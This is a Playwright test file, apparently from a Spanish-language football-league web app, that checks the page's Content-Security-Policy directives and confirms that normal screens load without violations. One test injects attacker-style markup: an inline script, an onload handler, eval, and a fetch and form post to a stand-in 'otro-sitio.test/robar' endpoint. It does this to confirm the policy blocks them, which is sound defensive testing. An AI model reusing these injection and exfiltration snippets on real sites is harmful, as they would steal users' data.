import { mkdirSync, rmSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import type { Page } from '@playwright/test';
import jpeg from 'jpeg-js';
import { test, expect } from '../arnes.ts';
import { abrirContraServicio, edicion } from '../delegate/apertura-edicion.ts';
import { carpetaImagenes } from '../../service/servidor.ts';

// The page's Content-Security-Policy, in the test build as the site ships it (save that a test
// build may reach services on any local port): the app runs under it, and what an attacker's
// markup would try is refused.

interface Violacion {
  directiva: string;
  bloqueado: string;
}

/** Records every refusal of the policy, from the first script on. */
async function anotarViolaciones(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const lista: Violacion[] = [];
    (window as unknown as { __violaciones: Violacion[] }).__violaciones = lista;
    document.addEventListener('securitypolicyviolation', (e) =>
      lista.push({ directiva: e.effectiveDirective, bloqueado: e.blockedURI }),
    );
  });
}
const violaciones = (p: Page) =>
  p.evaluate(() => (window as unknown as { __violaciones: Violacion[] }).__violaciones);
const navegar = (p: Page, ruta: string) =>
  p.evaluate(
    (r) =>
      (
        window as unknown as { __prueba: { navegacion: { navegar(r: string): void } } }
      ).__prueba.navegacion.navegar(r),
    ruta,
  );
const actual = (p: Page, nombre: string) => p.locator(`.page-current[data-name="${nombre}"]`);

test('la política va primera en la cabecera y dice lo que la página puede cargar', async ({
  page,
  falso,
  abrirApp,
}) => {
  await abrirApp(page, { servicio: falso, sinEsperar: true });
  const { orden, politica } = await page.evaluate(() => ({
    orden: [...document.head.children].map((e) =>
      e.getAttribute('http-equiv') === 'Content-Security-Policy' ? 'politica' : e.tagName.toLowerCase(),
    ),
    politica:
      document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
  }));
  // A policy in a <meta> covers only what comes after it.
  expect(orden.indexOf('politica')).toBeGreaterThanOrEqual(0);
  expect(orden.indexOf('politica')).toBeLessThan(orden.indexOf('script'));
  const directivas = Object.fromEntries(
    politica.split(';').map((d) => {
      const [nombre, ...valores] = d.trim().split(/\s+/);
      return [nombre, valores];
    }),
  );
  expect(directivas['script-src']).toEqual([
    "'self'",
    "'wasm-unsafe-eval'",
    expect.stringMatching(/^'sha256-[A-Za-z0-9+/]+=*'$/),
    // Google's sign-in helper, which a sign-in by redirect loads.
    'https://apis.google.com',
  ]);
  expect(directivas['object-src']).toEqual(["'none'"]);
  expect(directivas['base-uri']).toEqual(["'none'"]);
  // The video player, then the identity service's own pages.
  expect(directivas['frame-src']?.[0]).toBe('https://www.youtube-nocookie.com');
  expect(directivas['frame-src']?.slice(1)).not.toContain('*');
  expect(directivas['style-src-elem']).toEqual(["'self'"]);
  // The website's service worker and manifest, from our origin alone.
  expect(directivas['worker-src']).toEqual(["'self'"]);
  expect(directivas['manifest-src']).toEqual(["'self'"]);
  // WebAssembly may compile; script text never runs as code.
  expect(politica).not.toContain("'unsafe-eval'");
  // Pictures from our origin, the image host of the build (a test build: any local port) and the
  // page's own data; nowhere else.
  expect(directivas['img-src']?.slice(0, 1)).toEqual(["'self'"]);
  expect(directivas['img-src']).toEqual(expect.arrayContaining(['data:', 'blob:']));
  for (const fuente of directivas['img-src'] ?? [])
    expect(fuente).toMatch(/^(?:'self'|data:|blob:|http:\/\/(?:127\.0\.0\.1|localhost):(?:\d+|\*))$/);
  expect(directivas['form-action']).toEqual(["'self'"]);
});

test('la aplicación recorre sus pantallas con datos reales sin que la política rechace nada', async ({
  page,
  servicio,
  abrirApp,
}) => {
  const d = new Date();
  const hoy = `${d.getDate()}/${String(d.getMonth() + 1).padStart(2, '0')}/${d.getFullYear()}`;
  const publicidad = JSON.stringify({ fecha: hoy, splash: [], home: [], fixture: [], noticias: [] });
  await anotarViolaciones(page);
  await abrirApp(page, { servicio, almacen: { idTorneo: '11', publicidad } });
  await expect(page.locator('#splash')).toHaveClass(/oculto/);
  // The message files and the organizer's pictures come from the image host.
  expect(
    await page.evaluate(() =>
      (
        window as unknown as { __prueba: { idiomas: { tieneTexto(c: string): boolean } } }
      ).__prueba.idiomas.tieneTexto('msg_equipo'),
    ),
  ).toBe(true);
  await expect
    .poll(() => page.getByTestId('logo-organizador').evaluate((i: HTMLImageElement) => i.naturalWidth))
    .toBeGreaterThan(0);
  await page.getByRole('link', { name: 'Información de la liga' }).click();
  await expect(page.getByTestId('popup-info').getByTestId('contacto').first()).toBeVisible();
  await page.getByTestId('popup-info-cerrar').click();
  await expect(page.getByTestId('popup-info')).toBeHidden();

  for (const [ruta, nombre] of [
    ['/fixture/', 'fixture'],
    ['/goleadores/', 'goleadores'],
    ['/fair-play/', 'fair-play'],
    ['/noticias/', 'noticias'],
    ['/', 'index'],
  ] as const) {
    await navegar(page, ruta);
    await expect(actual(page, nombre)).toBeVisible();
  }
  await actual(page, 'index').locator('.fila-posicion').first().click();
  await expect(actual(page, 'detalle-equipo').getByTestId('fila-jugador').first()).toBeVisible();
  await actual(page, 'detalle-equipo').getByTestId('fila-jugador').first().locator('td').last().click();
  await expect(actual(page, 'detalle-jugador')).toBeVisible();
  await expect.poll(() => violaciones(page)).toEqual([]);
  await expect(page.locator('.toast')).toHaveCount(0);
});

test('un script, un manejador o un eval inyectados no corren; otros destinos y marcos se rechazan', async ({
  page,
  falso,
  abrirApp,
}) => {
  await anotarViolaciones(page);
  await abrirApp(page, { servicio: falso, sinEsperar: true });
  await page.waitForFunction(() => '__prueba' in window);
  const resultado = await page.evaluate(async () => {
    const w = window as unknown as Record<string, unknown>;
    const script = document.createElement('script');
    script.textContent = 'window.__inyectado = "script"';
    document.body.append(script);
    const contenedor = document.createElement('div');
    // An attacker's markup as it would arrive unsanitised.
    contenedor.innerHTML = '<img src="data:," onload="window.__manejador = 1">';
    document.body.append(contenedor);
    // Run later from the page's own event loop: code the test tool evaluates directly may eval.
    const evaluado = await new Promise<string>((listo) =>
      setTimeout(() => {
        try {
          (0, eval)('1');
          listo('corrió');
        } catch {
          listo('bloqueado');
        }
      }, 0),
    );
    const conexion = await fetch('http://otro-sitio.test/robar').then(
      () => 'conectó',
      () => 'rechazada',
    );
    const marco = document.createElement('iframe');
    marco.src = 'https://otro-sitio.test/';
    document.body.append(marco);
    // A tracking picture and a form that would carry what was typed to another site.
    const rastreo = document.createElement('img');
    rastreo.src = 'https://otro-sitio.test/pixel.png';
    document.body.append(rastreo);
    const formulario = document.createElement('form');
    formulario.method = 'post';
    formulario.action = 'https://otro-sitio.test/robar';
    document.body.append(formulario);
    formulario.submit();
    try {
      new Worker(URL.createObjectURL(new Blob(['postMessage(1)'], { type: 'text/javascript' })));
    } catch {
      // Refused at once or by its error event: the policy's report is what counts.
    }
    return { script: w['__inyectado'] ?? null, evaluado, conexion };
  });
  expect(resultado).toEqual({ script: null, evaluado: 'bloqueado', conexion: 'rechazada' });
  await expect
    .poll(async () => (await violaciones(page)).map((v) => v.directiva).sort())
    .toEqual([
      'connect-src',
      'form-action',
      'frame-src',
      'img-src',
      'script-src',
      'script-src-attr',
      'script-src-elem',
      'worker-src',
    ]);
  expect(
    await page.evaluate(() => (window as unknown as Record<string, unknown>)['__manejador']),
  ).toBeUndefined();
  // The attacker's markup is the test's, not the app's: the app's final check runs without it.
  await page.evaluate(() =>
    document
      .querySelectorAll('body > div:not([id]), body > iframe, body > img, body > form')
      .forEach((el) => el.remove()),
  );
});

const anchoNatural = (imagen: ReturnType<Page['locator']>) =>
  imagen.evaluate((i: HTMLImageElement) => i.complete && i.naturalWidth);

test('los avisos del organizador se ven bajo la política', async ({ page, servicio, abrirApp }) => {
  await anotarViolaciones(page);
  await abrirApp(page, { servicio, almacen: { idTorneo: '11' } });
  // The start's advertisement, then the banners of the home, all from the image host.
  const popup = page.getByTestId('popup-publicidad');
  await expect(popup).toBeVisible();
  await expect(popup.locator('img')).toHaveAttribute('src', new RegExp(`^${servicio.urlImagenes}`));
  await expect.poll(() => anchoNatural(popup.locator('img'))).toBeGreaterThan(0);
  await popup.getByTestId('publicidad-cerrar').click();
  await expect(popup).toBeHidden();
  const banner = page.getByTestId('banner').locator('img').first();
  await expect(banner).toHaveAttribute('src', new RegExp(`^${servicio.urlImagenes}`));
  await expect.poll(() => anchoNatural(banner)).toBeGreaterThan(0);
  await expect.poll(() => violaciones(page)).toEqual([]);
});

test('las fotos del plantel y un documento firmado se ven en el editor del delegado', async ({
  page,
  servicio,
  abrirApp,
}) => {
  const { codigo, jugador, nombre } = servicio.db
    .prepare<[], { codigo: string; jugador: number; nombre: string }>(
      `SELECT c.codigo, j.id AS jugador, j.nombre FROM codigo_equipo c
         JOIN torneo_equipo_jugador t ON t.equipo_id = c.equipo_id AND t.torneo_id = 11 AND t.activo = 'S'
         JOIN jugador j ON j.id = t.jugador_id WHERE c.equipo_id = 1 ORDER BY j.id LIMIT 1`,
    )
    .get()!;
  // A document picture of the player in the team's folder of the service's image host.
  const archivo = `csp_${test.info().testId.replace(/\W/g, '')}_doc1.jpg`;
  const carpeta = join(carpetaImagenes({}), 'liga-demo/imagenes/equipos/san_martin_libres');
  mkdirSync(carpeta, { recursive: true });
  writeFileSync(
    join(carpeta, archivo),
    jpeg.encode({ data: Buffer.alloc(40 * 30 * 4, 90), width: 40, height: 30 }, 80).data,
  );
  servicio.db
    .prepare('UPDATE jugador SET documentacion1 = ? WHERE id = ?')
    .run(`equipos/san_martin_libres/${archivo}`, jugador);
  try {
    await anotarViolaciones(page);
    await abrirContraServicio(page, abrirApp, servicio, 1, codigo, true);
    const fotos = edicion(page)
      .getByTestId('cuerpo-jugadores')
      .locator('img.foto-jugador-redonda[src^="http"]');
    await expect(fotos.first()).toBeVisible();
    await expect.poll(() => anchoNatural(fotos.first())).toBeGreaterThan(0);
    await edicion(page)
      .getByTestId('cuerpo-jugadores')
      .getByTestId('jugador')
      .filter({ hasText: nombre })
      .click();
    const editor = page.locator('.popup-editor-jugador.modal-in');
    await editor.getByTestId('doc1-jugador').click();
    await page.getByTestId('menu-doc1-jugador').getByTestId('ver').click();
    const documento = page.locator('.photo-browser-popup.modal-in img');
    await expect(documento).toHaveAttribute('src', /_doc1\.jpg\?firma=/);
    await expect.poll(() => anchoNatural(documento)).toBe(40);
    await expect.poll(() => violaciones(page)).toEqual([]);
  } finally {
    rmSync(join(carpeta, archivo), { force: true });
  }
});
